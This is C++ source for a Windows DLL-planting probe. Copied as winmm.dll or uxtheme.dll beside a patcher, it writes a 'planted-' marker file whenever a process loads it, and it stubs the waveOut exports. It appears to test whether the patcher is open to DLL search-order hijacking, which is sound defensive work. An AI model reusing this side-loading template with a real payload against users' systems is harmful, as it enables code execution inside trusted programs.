// A DLL that an attacker might plant beside a downloaded patcher: the moment
// any process loads it, it leaves a marker file "planted-<its name>.txt" in
// its own folder. Copied under the names of DLLs the patcher or the system
// DLLs it uses may load (winmm.dll, uxtheme.dll, ...). It exports the waveOut
// functions the patcher once imported statically, answering "no driver", so
// that a program importing them would start with it loaded.
#include <windows.h>
#include <mmsystem.h>

namespace {

void leave_marker(HINSTANCE self) {
  wchar_t path[MAX_PATH + 32];
  DWORD n = GetModuleFileNameW(self, path, MAX_PATH);
  if (n == 0 || n >= MAX_PATH) return;
  wchar_t* name = path;
  for (wchar_t* p = path; *p != 0; ++p) {
    if (*p == L'\\' || *p == L'/') name = p + 1;
  }
  wchar_t file[MAX_PATH];
  lstrcpyW(file, name);
  lstrcpyW(name, L"planted-");
  lstrcatW(name, file);
  lstrcatW(name, L".txt");
  HANDLE h = CreateFileW(path, GENERIC_WRITE, 0, nullptr, CREATE_ALWAYS, FILE_ATTRIBUTE_NORMAL, nullptr);
  if (h == INVALID_HANDLE_VALUE) return;
  DWORD written = 0;
  WriteFile(h, "loaded\r\n", 8, &written, nullptr);
  CloseHandle(h);
}

}  // namespace

extern "C" BOOL WINAPI DllMain(HINSTANCE self, DWORD reason, LPVOID) {
  if (reason == DLL_PROCESS_ATTACH) leave_marker(self);
  return TRUE;
}

extern "C" {
__declspec(dllexport) MMRESULT WINAPI waveOutOpen(LPHWAVEOUT, UINT, LPCWAVEFORMATEX, DWORD_PTR, DWORD_PTR, DWORD) {
  return MMSYSERR_NODRIVER;
}
__declspec(dllexport) MMRESULT WINAPI waveOutPrepareHeader(HWAVEOUT, LPWAVEHDR, UINT) { return MMSYSERR_NODRIVER; }
__declspec(dllexport) MMRESULT WINAPI waveOutUnprepareHeader(HWAVEOUT, LPWAVEHDR, UINT) { return MMSYSERR_NODRIVER; }
__declspec(dllexport) MMRESULT WINAPI waveOutWrite(HWAVEOUT, LPWAVEHDR, UINT) { return MMSYSERR_NODRIVER; }
__declspec(dllexport) MMRESULT WINAPI waveOutGetPosition(HWAVEOUT, LPMMTIME, UINT) { return MMSYSERR_NODRIVER; }
__declspec(dllexport) MMRESULT WINAPI waveOutReset(HWAVEOUT) { return MMSYSERR_NODRIVER; }
__declspec(dllexport) MMRESULT WINAPI waveOutClose(HWAVEOUT) { return MMSYSERR_NODRIVER; }
}
